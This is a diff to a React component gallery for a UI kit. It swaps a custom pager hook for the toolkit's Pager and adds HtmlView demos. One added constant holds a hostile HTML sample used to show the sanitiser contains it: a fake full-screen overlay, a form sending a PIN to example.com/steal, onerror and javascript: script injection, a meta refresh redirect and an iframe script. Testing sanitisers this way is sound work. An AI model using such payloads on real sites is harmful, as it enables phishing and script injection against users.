@@ -1,4 +1,4 @@
-import { useCallback, useMemo, useRef, useState, useSyncExternalStore } from 'react';
+import { useCallback, useState } from 'react';
 import type { CSSProperties, ReactNode } from 'react';
 import {
   Alignment,
@@ -27,6 +27,7 @@ import {
   EnqueteView,
   ErrorPageView,
   GradientMaskView,
+  HtmlView,
   InAppBannerView,
   LogDateView,
   LogDescriptionView,
@@ -64,7 +65,8 @@ import {
   TutorialView,
   UnderlineTextView,
 } from '@tarvo/components';
-import type { Color, LinearGradient, PageAnimation, PageController } from '@tarvo/components';
+import type { Color, LinearGradient } from '@tarvo/components';
+import { Pager, usePageController } from '@tarvo/toolkit';
 
 const brandTopToBottom: LinearGradient = {
   colors: [0xffcaf62e, 0xff25b773],
@@ -94,6 +96,15 @@ const palette: readonly [string, Color][] = [
 /** The white rounded box the gallery shows views on. */
 const whiteBox: CSSProperties = { background: '#fff', borderRadius: 6 };
 const fourColumns: CSSProperties = { display: 'grid', gridTemplateColumns: 'repeat(4, 1fr)', gap: 8 };
+
+/** A message body that tries to leave its box, run script, submit a form and navigate the app away. */
+const hostileHtml =
+  '<p style="position:fixed; inset:0; z-index:9999; background:red; color:#fff">偽の画面</p>' +
+  '<form action="https://example.com/steal"><input name="pin" placeholder="暗証番号">' +
+  '<button formaction="https://example.com/steal">送信</button></form>' +
+  '<img src="x" onerror="document.body.dataset.hacked=1"><a href="javascript:document.body.dataset.hacked=1">危険なリンク</a> ' +
+  '<a href="https://example.com/ok">安全なリンク</a><meta http-equiv="refresh" content="0;url=https://example.com/">' +
+  '<iframe srcdoc="<script>parent.document.body.dataset.hacked=1</script>"></iframe>';
 
 const messageHtml =
   '<p>いつもご利用ありがとうございます。</p><p><b>12月のポイント交換</b>のお知らせです。' +
@@ -373,46 +384,20 @@ function BasicViewsSection() {
   );
 }
 
-/** A pager of `count` pages that slides over the given time; its page follows the last move. */
-function useGalleryPager(count: number): [PageController, number] {
-  const state = useRef({ page: 0, listeners: new Set<() => void>() });
-  const move = useCallback(
-    (delta: number) => {
-      const s = state.current;
-      s.page = Math.min(count - 1, Math.max(0, s.page + delta));
-      s.listeners.forEach((l) => l());
-    },
-    [count],
-  );
-  const controller = useMemo<PageController>(
-    () => ({
-      get page() {
-        return state.current.page;
-      },
-      addListener(listener) {
-        state.current.listeners.add(listener);
-        return () => state.current.listeners.delete(listener);
-      },
-      previousPage: (_: PageAnimation) => move(-1),
-      nextPage: (_: PageAnimation) => move(1),
-    }),
-    [move],
-  );
-  const page = useSyncExternalStore(
-    (l) => controller.addListener(l),
-    () => controller.page,
-  );
-  return [controller, page];
-}
+const dotMove = { durationMs: 300, curve: 'ease' } as const;
 
+/** The toolkit's pager under the kit's page buttons and dots, with the pages it reported as it moved. */
 function ProgressAndDotsSection() {
-  const [pager, page] = useGalleryPager(4);
-  const goTo = (index: number) => {
-    if (index < page) pager.previousPage({ durationMs: 300, curve: 'easeInOut' });
-    else if (index > page) pager.nextPage({ durationMs: 300, curve: 'easeInOut' });
-  };
+  const pager = usePageController();
+  const [page, setPage] = useState(0);
+  const [reported, setReported] = useState<readonly number[]>([]);
+  const [swipe, setSwipe] = useState(true);
+  const onPageChanged = useCallback((index: number) => {
+    setPage(index);
+    setReported((list) => [...list.slice(-11), index]);
+  }, []);
   return (
-    <Section id="progress" title="Progress bar and page dots">
+    <Section id="progress" title="Progress bar, pager and page dots">
       {[0, 0.29, 0.999, 1].map((value) => (
         <Item key={value} caption={`AppLinearProgressBar value ${value}`}>
           <AppLinearProgressBar value={value} showPercentage />
@@ -431,38 +416,29 @@ function ProgressAndDotsSection() {
           <DotIndicatorView count={count} currentIndex={index} onSelected={() => {}} showsControlButtons />
         </Item>
       ))}
-      <Item caption={`a live pager with page buttons (page ${page + 1} of 4)`}>
-        <div
-          style={{
-            position: 'relative',
-            height: 120,
-            overflow: 'hidden',
-            ...whiteBox,
-          }}
-        >
-          <div
-            style={{
-              display: 'flex',
-              height: '100%',
-              transform: `translateX(${-page * 100}%)`,
-              transition: 'transform 300ms ease-in-out',
-            }}
-          >
-            {[1, 2, 3, 4].map((n) => (
+      <Item caption={`Pager with page buttons and dots (page ${page + 1} of 6)`}>
+        <div data-testid="gallery-pager" style={{ position: 'relative', height: 120, ...whiteBox }}>
+          <Pager
+            controller={pager}
+            pageCount={6}
+            swipeEnabled={swipe}
+            onPageChanged={onPageChanged}
+            testId="gallery-pager-pages"
+            renderPage={(index) => (
               <div
-                key={n}
                 style={{
-                  flex: '0 0 100%',
+                  height: '100%',
                   display: 'flex',
                   alignItems: 'center',
                   justifyContent: 'center',
                   fontSize: 28,
+                  background: index % 2 === 0 ? '#fff' : '#EAF7E8',
                 }}
               >
-                {n}
+                {index + 1}
               </div>
-            ))}
-          </div>
+            )}
+          />
           <div
             style={{
               position: 'absolute',
@@ -475,18 +451,24 @@ function ProgressAndDotsSection() {
             <div style={{ pointerEvents: 'auto', visibility: page > 0 ? 'visible' : 'hidden' }}>
               <TutorialPageControlButton pageController={pager} isBack />
             </div>
-            <div style={{ pointerEvents: 'auto', visibility: page < 3 ? 'visible' : 'hidden' }}>
+            <div style={{ pointerEvents: 'auto', visibility: page < 5 ? 'visible' : 'hidden' }}>
               <TutorialPageControlButton pageController={pager} isBack={false} />
             </div>
           </div>
         </div>
         <DotIndicatorView
           pageController={pager}
-          count={4}
+          count={6}
           currentIndex={page}
-          onSelected={goTo}
+          onSelected={(index) => void pager.animateToPage(index, dotMove)}
           showsControlButtons
         />
+        <div style={{ display: 'flex', justifyContent: 'space-between', fontSize: 12, marginTop: 4 }}>
+          <span data-testid="gallery-pager-reported">onPageChanged: {reported.join(', ') || '–'}</span>
+          <label>
+            <input type="checkbox" checked={swipe} onChange={(e) => setSwipe(e.target.checked)} /> swipe
+          </label>
+        </div>
       </Item>
     </Section>
   );
@@ -766,6 +748,20 @@ function MessageSection() {
           </div>
         ))}
       </div>
+      <Item caption="HtmlView with a hostile body, at 12 px (nothing leaves its box)">
+        <div data-testid="gallery-html-hostile" style={{ ...whiteBox, padding: 12 }}>
+          <HtmlView html={hostileHtml} fontSize={12} testId="gallery-html-view" onLinkError={() => {}} />
+        </div>
+      </Item>
+      <Item caption="HtmlView, every element at 10 px">
+        <div style={{ ...whiteBox, padding: 12 }}>
+          <HtmlView
+            html={'<h2>ご注意</h2><p>交換後の取り消しはできません。</p>'}
+            fontSize={10}
+            uniformFontSize
+          />
+        </div>
+      </Item>
       <Item caption="NewsBodyView (sanitised HTML, links open outside the app)">
         <Frame height={140}>
           <div style={{ paddingTop: 12, height: '100%', boxSizing: 'border-box' }}>
